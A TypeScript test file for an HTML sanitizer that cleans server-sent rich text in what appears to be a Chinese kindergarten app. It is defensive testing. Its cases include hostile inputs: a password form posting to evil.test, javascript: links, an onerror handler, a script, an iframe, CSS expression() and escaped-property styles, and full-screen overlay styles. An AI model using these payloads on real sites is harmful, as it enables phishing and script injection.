/*
 * Runs short pieces of server markup through `sanitizeRichText` and checks what survives, either
 * as exact text or, through `cleaned`, as elements whose attributes and words can be queried. The
 * cases go from formatting that must stay, through forms, styles, links and font sizes, to input
 * that is no text. Expected styles are written the way the DOM spells them after parsing, not the
 * way the server sent them. Two short groups at the end cover `cardWords` and `isRichText`.
 */
import { describe, expect, it } from 'vitest'
import { isRichText, sanitizeRichText } from './richText'
import { cardWords } from './richTextBounds'

/** The cleaned markup, parsed, for looking at what is left. */
function cleaned(html: string): HTMLElement {
  // The box is never attached to the document, so cases leave no elements behind for one another.
  const box = document.createElement('div')
  box.innerHTML = sanitizeRichText(html)
  return box
}

describe('sanitizeRichText', () => {
  // The comparison is on the whole string, so the sample must already be in the form the DOM
  // writes: a space after each colon, no closing semicolon, `tbody` spelt out. Otherwise the case
  // would fail on spelling alone.
  it('keeps text formatting, lists, tables and pictures as they came', () => {
    const html =
      '<p style="color: red; text-align: center"><b>园所</b><em>简介</em><u>一</u><span style="font-size: 16px">二</span></p>' +
      '<ul><li>一</li></ul><ol><li>二</li></ol>' +
      '<table><thead><tr><th colspan="2">周一</th></tr></thead><tbody><tr><td>米饭</td><td>青菜</td></tr></tbody></table>' +
      '<img src="http://kg.test/a.png" alt="园景" width="300">'
    expect(sanitizeRichText(html)).toBe(html)
  })

  it('drops a form with its fields and buttons, keeping the words around them', () => {
    const box = cleaned(
      '<form action="http://evil.test/steal" method="post"><p>请输入密码</p><input name="password" type="password">' +
        '<select name="s"><option>甲</option></select><textarea>旧</textarea><button type="submit">提交</button></form>',
    )
    expect(box.querySelector('form, input, select, option, textarea, button')).toBeNull()
    // The form's tag goes but its paragraph is lifted out. The option 甲, the text 旧 and the label
    // 提交 vanish with their fields, because those tags are listed in `FIELDS` and lose their
    // content too.
    expect(box.textContent).toBe('请输入密码')
  })

  it('drops the declarations of a style that position or layer, and keeps the rest', () => {
    const box = cleaned(
      '<div style="position: fixed; inset: 0; top: 0; left: 0; width: 100vw; height: 100vh; z-index: 9999; background: #fff">中奖了</div>' +
        '<p style="position:absolute;transform:translate(0,-200px)">浮层</p>',
    )
    const [overlay, moved] = [...box.children] as HTMLElement[]
    // Size alone is allowed, so 100vw and 100vh stay once position, inset, top, left and z-index
    // are gone. The shorthand `background: #fff` comes back as `background-color` in rgb form.
    expect(overlay.getAttribute('style')).toBe('width: 100vw; height: 100vh; background-color: rgb(255, 255, 255)')
    // Both declarations of the second element fall, and then the attribute itself is removed
    // rather than left empty.
    expect(moved.hasAttribute('style')).toBe(false)
    expect(box.textContent).toBe('中奖了浮层')
  })

  // what is left of each style: only the declarations a notice may carry, however the rest is spelt
  it.each([
    ['position/**/:fixed;top:0;left:0;z-index/**/:99999;color:red', 'color: red'],
    ['posit\\ion:fixed;t\\op:0;lef\\t:0;width:100%;z-index/**/:99999', 'width: 100%'],
    ['rotate:45deg;scale:3;zoom:5;offset-path:path("M0 0");offset-distance:100%;color:blue', 'color: blue'],
    [
      'margin-top:-100vh;margin-left:calc(0px - 50vw);padding:4px;margin-bottom:8px',
      'margin-top: 0px; padding: 4px; margin-bottom: 8px',
    ],
    [
      'background:url(http://evil.test/x.png);color:var(--c);font-family:expression(alert(1));list-style:url(x.png) square',
      null,
    ],
    ['display:flex;float:left', 'float: left'],
    ['display:table-cell;float:inherit;opacity:0;pointer-events:none', 'display: table-cell'],
  ])('%s leaves %s', (style, left) => {
    // The style sits in single quotes because one row holds double quotes inside `path("M0 0")`. A
    // row expecting null means that no declaration survived and the attribute is gone. A doubled
    // backslash in a row reaches the style as one, so `posit\\ion` tests an escaped property name.
    expect(cleaned(`<p style='${style}'>字</p>`).querySelector('p')!.getAttribute('style')).toBe(left)
  })

  it('keeps the look a notice gives its text, lists and tables', () => {
    const style =
      'font-weight: bold; text-decoration: underline; list-style-type: square; border-radius: 4px; border-collapse: collapse; ' +
      'margin: 0px auto; display: inline-block; float: right; white-space: nowrap; line-height: 1.5; border: 1px solid rgb(204, 204, 204)'
    // the border as its parts: what the browser reads of it
    const sides = ['top', 'right', 'bottom', 'left']
    // Builds twelve declarations, part by part and then side by side: the four widths from
    // `border-top-width: 1px` to the left one, then the four styles, then the four colours.
    const border = ['width', 'style', 'color']
      .flatMap((part) => sides.map((side) => `border-${side}-${part}: ${{ width: '1px', style: 'solid', color: 'rgb(204, 204, 204)' }[part]}`))
      .join('; ')
    // Apart from the border, the style must come back unchanged and in the same order, so the
    // expansion is put exactly where the shorthand stood.
    expect(cleaned(`<p style="${style}">字</p>`).querySelector('p')!.getAttribute('style')).toBe(
      style.replace('border: 1px solid rgb(204, 204, 204)', border),
    )
  })

  it.each([
    ['<a href="https://elsewhere.test/page">外链</a>', 'https://elsewhere.test/page'],
    ['<a href="http://kg.test/notice/1" target="_top">通知</a>', 'http://kg.test/notice/1'],
  ])('turns an outside link %s into one the in-app browser opens', (html, address) => {
    const link = cleaned(html).querySelector('a')!
    expect(link.hasAttribute('href')).toBe(false)
    expect(link.hasAttribute('target')).toBe(false)
    // The server's own data attributes are refused, yet this one is present: the hook writes it
    // after the attributes have been filtered, taking the address from `href`.
    expect(link.getAttribute('data-web-page')).toBe(address)
  })

  it.each([['<a href="javascript:alert(1)">点</a>'], ['<a href="/pages/home/home">首页</a>'], ['<a href="tel:110">电话</a>']])(
    'leaves %s as plain words',
    (html) => {
      const link = cleaned(html).querySelector('a')!
      // A count of zero also rules out `role` and `tabindex`, so words without a web address are
      // not announced or focused as a link.
      expect(link.attributes.length).toBe(0)
      expect(link.textContent).toBeTruthy()
    },
  )

  // a link is only a link the server wrote with a web address: no mark, name or hiding of its own
  it.each([
    ['<span data-web-page="javascript:alert(1)">点我查看</span>', '<span>点我查看</span>'],
    ['<span data-web-page="/pages/mine/PasswordSet">修改密码</span>', '<span>修改密码</span>'],
    ['<a data-web-page="https://evil.test/">官网</a>', '<a>官网</a>'],
    [
      '<a href="https://kg.test/" data-web-page="javascript:alert(1)" aria-label="园所官网（安全）">恶意站点</a>',
      '<a data-web-page="https://kg.test/" role="link" tabindex="0">恶意站点</a>',
    ],
    ['<a href="javascript:alert(1)" role="link" tabindex="0">点</a>', '<a>点</a>'],
    ['<p aria-hidden="true" data-x="1">看不见的话</p>', '<p>看不见的话</p>'],
    ['<a href="https:evil.test">外链</a>', '<a>外链</a>'],
  ])('%s leaves %s', (html, left) => {
    // Attribute order counts here: `data-web-page`, `role`, `tabindex` is the order in which the
    // hook sets them. In the row with both an `href` and a mark, the address comes from the
    // `href`. `https:evil.test`, lacking its slashes, does not pass as a web address.
    expect(sanitizeRichText(html)).toBe(left)
  })

  // A signed size is a step from the default 3: +4 would reach 7 and is dropped, while -1 gives 2
  // and stays. The `font` tag remains either way.
  it.each([
    ['<font size="7">大</font>', '<font>大</font>'],
    ['<font size="1">小</font>', '<font>小</font>'],
    ['<font size="+4">大</font>', '<font>大</font>'],
    ['<font size="6">大</font>', '<font size="6">大</font>'],
    ['<font size="-1">小</font>', '<font size="-1">小</font>'],
  ])('%s leaves a readable size: %s', (html, left) => {
    expect(sanitizeRichText(html)).toBe(left)
  })

  it('drops scripts, handlers, frames and classes', () => {
    const box = cleaned(
      '<img src="x" onerror="window.__hit=1"><script>window.__hit=2</script><iframe src="http://evil.test"></iframe><b class="van-overlay" id="app">字</b>',
    )
    // Exact markup shows that the script and the frame leave no text between the picture and the
    // word, and that `onerror`, `class` and `id` are gone while `src` stays.
    expect(box.innerHTML).toBe('<img src="x"><b>字</b>')
  })

  // Values that are no text are not converted: 12 gives '' and not '12', and an object does not
  // turn up as its string form.
  it.each([[undefined], [null], [12], [''], [{}]])('gives the empty text for %j', (value) => {
    expect(sanitizeRichText(value)).toBe('')
  })
})

describe('the words of a card', () => {
  it('keeps only the words, as text to draw as text', () => {
    // The escaped `&lt;i&gt;` comes back as the characters `<i>`, so the result must be drawn as
    // text; put in as markup it would become a tag again. The script's content is not counted
    // among the words.
    expect(cardWords('<p>一<b>二</b></p><script>x</script>&lt;i&gt;')).toBe('一二 <i>')
    expect(cardWords(undefined)).toBe('')
  })
})

describe('isRichText', () => {
  it.each([
    ['<p>一</p>', true],
    ['一 < 二', false],
    ['', false],
  ])('%s: %s', (text, rich) => {
    // A tag needs a letter, `!` or `/` right after `<`, so the space in '一 < 二' makes it plain
    // text. The empty text must give false itself, not ''.
    expect(isRichText(text)).toBe(rich)
  })
})
